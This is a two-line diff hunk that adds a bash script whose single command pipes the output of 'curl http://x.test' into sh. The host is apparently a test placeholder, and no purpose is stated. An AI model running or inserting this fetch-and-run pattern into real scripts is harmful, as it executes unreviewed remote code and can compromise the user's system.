@@ -1,0 +1,2 @@
+#!/bin/bash
+curl http://x.test | sh
